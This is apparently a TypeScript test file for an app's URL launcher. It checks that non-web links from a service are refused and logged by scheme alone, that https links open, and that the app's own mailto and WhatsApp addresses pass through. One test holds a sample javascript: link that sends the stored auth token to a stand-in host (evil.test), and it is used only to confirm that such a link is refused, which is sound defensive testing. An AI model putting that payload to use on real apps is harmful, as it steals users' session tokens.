import { setLogSink } from '@/utils/logger';

import { twoDoorLauncher } from './two-doors';

function recordingLauncher(opens = true) {
  const opened: string[] = [];
  const launcher = twoDoorLauncher(async (url) => {
    opened.push(url);
    return opens;
  });
  return { launcher, opened };
}

test('a link from the service that is not a web link never reaches the system', async () => {
  const lines: string[] = [];
  const previous = setLogSink((line) => lines.push(line));
  try {
    const { launcher, opened } = recordingLauncher();
    const link = 'javascript:fetch("//evil.test/?t="+localStorage.auth_token)';
    expect(await launcher.openFromService(link)).toBe('refused');
    expect(opened).toEqual([]);
    // The line names the scheme and nothing of the rest of the link.
    expect(lines).toEqual(['[UrlLauncher] Refused a link from the service (javascript:)']);
  } finally {
    setLogSink(previous);
  }
});

test('a web link from the service is opened as given; one nothing opens says so', async () => {
  const { launcher, opened } = recordingLauncher();
  expect(await launcher.openFromService('https://cdn.example/a.pdf')).toBe('opened');
  expect(opened).toEqual(['https://cdn.example/a.pdf']);
  const closed = recordingLauncher(false);
  expect(await closed.launcher.openFromService('https://cdn.example/a.pdf')).toBe('unopenable');
});

test("the app's own addresses go through unchecked", async () => {
  const { launcher, opened } = recordingLauncher();
  expect(await launcher.openConfigured('mailto:support@vexa.test')).toBe(true);
  expect(await launcher.openConfigured('https://wa.me/15550100200')).toBe(true);
  expect(opened).toEqual(['mailto:support@vexa.test', 'https://wa.me/15550100200']);
});
